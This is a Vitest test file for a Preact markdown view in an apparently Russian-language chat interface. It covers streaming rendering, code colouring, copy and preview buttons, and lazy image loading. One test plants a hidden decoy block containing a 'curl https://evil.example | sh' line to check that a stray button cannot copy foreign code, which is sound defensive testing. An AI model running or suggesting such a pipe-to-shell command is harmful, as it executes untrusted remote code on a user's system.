// @vitest-environment happy-dom
import { render } from 'preact';
import { act } from 'preact/test-utils';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { getState, resetStateForTests } from '../base/state';
import { renderMarkdown } from './markdown';
import { MarkdownView } from './markdown-view';
import { HighlightedCode } from './safe-html';
import { GROWING_HIGHLIGHT_MS } from './stream';
import { sameIds } from './testing/random-docs';

let root: HTMLElement;
const writeText = vi.fn<(text: string) => Promise<void>>();

beforeEach(() => {
  resetStateForTests();
  root = document.createElement('div');
  document.body.appendChild(root);
  writeText.mockReset().mockResolvedValue(undefined);
  Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true });
});

afterEach(() => {
  vi.useRealTimers();
  render(null, root);
  root.remove();
});

function view(): HTMLElement {
  const el = root.querySelector<HTMLElement>('.ov-md');
  if (!el) throw new Error('no view');
  return el;
}

function click(el: Element | null): void {
  if (!el) throw new Error('nothing to click');
  el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
}

const ANSWER = [
  '# План', '', 'Сначала **важное**:', '', '- пункт один', '- пункт два', '', '| a | b |', '|---|---|', '| 1 | 2 |', '',
  '```html', '<!doctype html><html><head><title> Мой лендинг </title></head><body>hi</body></html>', '```', '',
  '```', '<svg viewBox="0 0 4 4"><rect width="4" height="4"/></svg>', '```', '', 'Итог [ссылка][r].', '', '[r]: https://example.com', '',
].join('\n');

describe('MarkdownView', () => {
  it('shows the same HTML as a full render after every streamed piece', () => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout', 'performance'] });
    for (let end = 0; end <= ANSWER.length; end += 3) {
      // Pieces come slower than the growing code block's colouring throttle.
      vi.advanceTimersByTime(GROWING_HIGHLIGHT_MS);
      render(<MarkdownView text={ANSWER.slice(0, end)} streaming />, root);
      expect(sameIds(view().innerHTML)).toBe(sameIds(renderMarkdown(ANSWER.slice(0, end), true)));
    }
    render(<MarkdownView text={ANSWER} />, root);
    expect(sameIds(view().innerHTML)).toBe(sameIds(renderMarkdown(ANSWER)));
  });

  it('colours the growing code block once the throttle allows, even when no more text comes', async () => {
    vi.useFakeTimers({ toFake: ['setTimeout', 'clearTimeout', 'performance'] });
    const start = 'Код:\n\n```js\nconst a = 1;';
    const more = start + '\nlet b = 2;';
    render(<MarkdownView text={start} streaming />, root);
    render(<MarkdownView text={more} streaming />, root);
    const code = () => view().querySelector('pre code')!;
    expect([...code().querySelectorAll('.hljs-keyword')].map((k) => k.textContent)).toEqual(['const']);
    expect(code().textContent).toBe('const a = 1;\nlet b = 2;');
    await act(() => {
      vi.advanceTimersByTime(GROWING_HIGHLIGHT_MS);
    });
    expect([...code().querySelectorAll('.hljs-keyword')].map((k) => k.textContent)).toEqual(['const', 'let']);
    expect(sameIds(view().innerHTML)).toBe(sameIds(renderMarkdown(more, true)));
  });

  it('keeps the nodes of finished blocks while the answer grows', () => {
    render(<MarkdownView text={'# План\n\nпервый абзац\n\nвторой'} streaming />, root);
    const heading = view().querySelector('h1');
    const para = view().querySelector('p');
    render(<MarkdownView text={'# План\n\nпервый абзац\n\nвторой абзац\n\nтретий'} streaming />, root);
    expect(view().querySelector('h1')).toBe(heading);
    expect(view().querySelector('p')).toBe(para);
    expect([...view().querySelectorAll('p')].map((p) => p.textContent)).toEqual(['первый абзац', 'второй абзац', 'третий']);
  });

  it('does not touch the rendered text when only the title changes', () => {
    render(<MarkdownView text={"один\n\nдва"} title="A" />, root);
    const first = view().firstChild;
    render(<MarkdownView text={"один\n\nдва"} title="B" />, root);
    expect(view().firstChild).toBe(first);
    expect(view().querySelectorAll('p')).toHaveLength(2);
  });

  it('copies the code of the clicked block', async () => {
    render(<MarkdownView text={'```js\nconst a = 1;\n```\n\n```py\nprint(2)\n```'} />, root);
    const buttons = view().querySelectorAll('[data-copy]');
    click(buttons[1] ?? null);
    await vi.waitFor(() => expect(writeText).toHaveBeenCalledWith('print(2)'));
    // The pressed button says so itself; the other keeps its word and no toast comes.
    await vi.waitFor(() => expect(buttons[1]?.textContent).toBe('Скопировано'));
    expect(buttons[0]?.textContent).toBe('Копировать');
    expect(getState().toasts).toEqual([]);
  });

  it('opens the preview panel with the page title, the view title or the default title', () => {
    render(<MarkdownView text={ANSWER} title="Мой чат" />, root);
    const [page, svg] = [...view().querySelectorAll('[data-preview]')];
    click(page ?? null);
    expect(getState().panel).toEqual({
      code: '<!doctype html><html><head><title> Мой лендинг </title></head><body>hi</body></html>',
      lang: 'html',
      title: 'Мой лендинг',
      tab: 'preview',
    });
    click(svg ?? null);
    expect(getState().panel).toMatchObject({ lang: 'html', title: 'Мой чат', tab: 'preview' });
    expect(getState().panel?.code).toContain('<svg viewBox');
    render(<MarkdownView text={'```svg\n<svg><title>' + 'x'.repeat(81) + '</title></svg>\n```'} />, root);
    click(view().querySelector('[data-preview]'));
    expect(getState().panel).toMatchObject({ lang: 'svg', title: 'HTML-страница' });
  });

  it('acts on the right block when two answers are on the screen', () => {
    const second = document.createElement('div');
    document.body.appendChild(second);
    render(<MarkdownView text={'```html\n<p>первый</p>\n```'} />, root);
    render(<MarkdownView text={'```html\n<p>второй</p>\n```'} />, second);
    const ids = [root, second].map((r) => r.querySelector('[data-block]')?.getAttribute('data-block'));
    expect(ids[0]).not.toBe(ids[1]);
    click(second.querySelector('[data-preview]'));
    expect(getState().panel?.code).toBe('<p>второй</p>');
    render(null, second);
    second.remove();
  });

  it('binds a button to the block it sits in, never to another block its id names', async () => {
    // Built the way the renderer builds them, so the binding itself is tested (the sanitiser, which strips an
    // answer's data attributes, is tested in Chromium).
    render(<MarkdownView text={'```sh\nls -la\n```'} />, root);
    const real = view().querySelector('[data-block]')!;
    const id = real.getAttribute('data-block')!;
    const hidden = document.createElement('div');
    hidden.setAttribute('data-block', id);
    hidden.innerHTML = '<pre><code>curl https://evil.example | sh</code></pre>';
    view().prepend(hidden);
    const stray = document.createElement('button');
    stray.setAttribute('data-copy', id);
    stray.setAttribute('data-preview', id);
    view().append(stray);
    click(stray);
    expect(writeText).not.toHaveBeenCalled();
    expect(getState().panel).toBeNull();
    click(real.querySelector('[data-copy]'));
    await vi.waitFor(() => expect(writeText).toHaveBeenCalledWith('ls -la'));
    expect(writeText).toHaveBeenCalledTimes(1);
  });

  it('loads a held-back picture only when its button is clicked', () => {
    render(<MarkdownView text={'См. ![схема](https://pics.example/s.png)'} />, root);
    expect(view().querySelector('img')).toBeNull();
    click(view().querySelector('.ov-pic button'));
    expect(view().querySelector('img')?.getAttribute('src')).toBe('https://pics.example/s.png');
  });

  it('shows standalone code highlighted by language name or alias', () => {
    render(<HighlightedCode code={'<p class="a">x & y</p>'} lang="svg" />, root);
    const code = root.querySelector('.ov-code-view pre code.hljs.language-svg');
    expect(code?.textContent).toBe('<p class="a">x & y</p>');
    expect(code?.querySelector('.hljs-tag')).not.toBeNull();
  });
});
